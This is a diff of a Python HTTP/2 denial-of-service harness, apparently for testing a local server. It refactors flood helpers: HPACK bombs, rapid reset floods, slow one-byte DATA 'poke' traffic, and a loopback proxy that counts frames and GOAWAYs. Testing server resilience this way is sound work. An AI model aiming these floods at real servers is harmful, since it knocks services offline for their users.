@@ -168,7 +168,7 @@ def flood(conn, chunks, seconds):
     return written, whole
 
 
-def finish(conn, timeout=20.0):
+def finish(conn, timeout=120.0):
     """After an attack: reads until the server has acted on everything sent
     (sync), or until it closes the connection it sent GOAWAY on."""
     try:
@@ -303,11 +303,11 @@ def hpack_bombs(conn, count, per_chunk=16):
     return Attack([conn], sent, count, "requests")
 
 
-def poke(conns, seconds, stream=1, count=None):
-    """Keeps the server busy with events that each cost little: DATA frames
-    of one byte, one write each, to each connection in turn, towards a
-    request message of a million bytes on `stream` (which must be open).
-    Stops after `seconds` or `count` frames."""
+def poke(conns, seconds, stream=1):
+    """Keeps the server busy for `seconds` with events that each cost little:
+    DATA frames of one byte, one write each, to each connection in turn,
+    towards a request message of a million bytes on `stream` (which must be
+    open)."""
     prefix = b"\x00" + struct.pack(">I", 1_000_000)
     for c in conns:
         c.send(h.frame(h.DATA, 0, stream, prefix))
@@ -315,7 +315,7 @@ def poke(conns, seconds, stream=1, count=None):
     frames = 0
     end = time.monotonic() + seconds
     for c in itertools.cycle(conns):
-        if count is not None and frames >= count or time.monotonic() > end:
+        if time.monotonic() > end:
             break
         c.drain()
         c.send(one)
@@ -325,58 +325,17 @@ def poke(conns, seconds, stream=1, count=None):
     return Attack(conns, frames * len(one), frames)
 
 
-def poke(conns, seconds, deadline_stream=1, count=None):
-    """Keeps the server busy with events that each cost little: one DATA frame
-    of one byte, one write at a time, to each connection in turn, towards a
-    request message of a million bytes on `deadline_stream`. Returns the
-    Attack (frames written)."""
-    prefix = b"\x00" + struct.pack(">I", 1_000_000)
-    for c in conns:
-        c.send(h.frame(h.DATA, 0, deadline_stream, prefix))
-        c.sock.setblocking(False)
-    one = h.frame(h.DATA, 0, deadline_stream, b"\x0a")
-    sent = frames = 0
-    end = time.monotonic() + seconds
-    try:
-        for c in itertools.cycle(conns):
-            if count is not None and frames >= count or time.monotonic() > end:
-                break
-            c.drain()
-            if not h.ready(c.sock, select.POLLOUT, 1):
-                continue
-            try:
-                # Ten bytes always fit a socket that polled writable.
-                sent += c.sock.send(one)
-            except BlockingIOError:
-                continue
-            frames += 1
-    finally:
-        for c in conns:
-            c.sock.settimeout(10)
-    for c in conns:
-        finish(c)
-    return Attack(conns, sent, frames)
-
-
 # ------------------------------------------------- floods of cheap resets
 
-def stream_units(make, first_stream):
-    """Chunks of per-stream units: make(stream, again, first) returns the
-    frames for one stream; `first` is True for the one stream that enters
-    the request fields in the dynamic table."""
+def stream_units(make, per_chunk=2000):
+    """Chunks of `per_chunk` units, one stream each from stream 1 on:
+    make(stream, block) returns a unit's frames, `block` being the request
+    header block (the one that enters the fields in the dynamic table for
+    stream 1, their indexes after it)."""
     first, again = cheap_requests()
-
-    def chunks(per_chunk=2000):
-        stream = first_stream
-        while True:
-            out = bytearray()
-            for _ in range(per_chunk):
-                out += make(stream, first if stream == 1 else again)
-                stream += 2
-                if stream > 0x7FFFFFFF:
-                    return
-            yield bytes(out)
-    return chunks
+    for start in range(1, 0x7FFFFFFF - 2 * per_chunk, 2 * per_chunk):
+        yield b"".join(make(s, first if s == 1 else again)
+                       for s in range(start, start + 2 * per_chunk, 2))
 
 
 def _rst(stream, code):
@@ -405,7 +364,7 @@ def reset_flood(conn, label, seconds):
     `seconds`. Streams counted are those written whole."""
     make, _ = RESET_FLOODS[label]
     per_chunk = 2000
-    sent, whole = flood(conn, stream_units(make, 1)(per_chunk), seconds)
+    sent, whole = flood(conn, stream_units(make, per_chunk), seconds)
     finish(conn)
     return Attack([conn], sent, whole * per_chunk, "streams")
 
@@ -454,8 +413,9 @@ def empty_flood(conn, label, seconds, per_chunk=4096):
 class FrameTap:
     """A proxy on a free loopback port in front of the server. It forwards
     bytes both ways unchanged and reads the frames as they pass: counts the
-    connections made through it, the frames each side sent by type, and keeps
-    the GOAWAY frames the server sent (code, debug data)."""
+    connections made through it, the frames each side sent by type (and its
+    RST_STREAMs also by error name), and keeps the GOAWAY frames the server
+    sent (code, debug data)."""
 
     def __init__(self, port):
         self.target = port
@@ -513,11 +473,14 @@ class FrameTap:
                 if len(buf) - at < 9 + length:
                     break
                 ftype = buf[at + 3]
+                f = h.Frame(ftype, 0, 0, bytes(buf[at + 9:at + 9 + min(length, 16)]))
                 with self.lock:
                     counts[ftype] += 1
+                    if ftype == h.RST_STREAM:
+                        counts[ERROR_NAMES.get(f.error_code(), f.error_code())] += 1
                     if ftype == h.GOAWAY and counts is self.from_server:
-                        f = h.Frame(ftype, 0, 0, bytes(buf[at + 9:at + 9 + length]))
-                        self.goaways.append((f.error_code(), f.payload[8:]))
+                        debug = bytes(buf[at + 17:at + 9 + length])
+                        self.goaways.append((f.error_code(), debug))
                 at += 9 + length
             del buf[:at]
         for s in (src, dst):
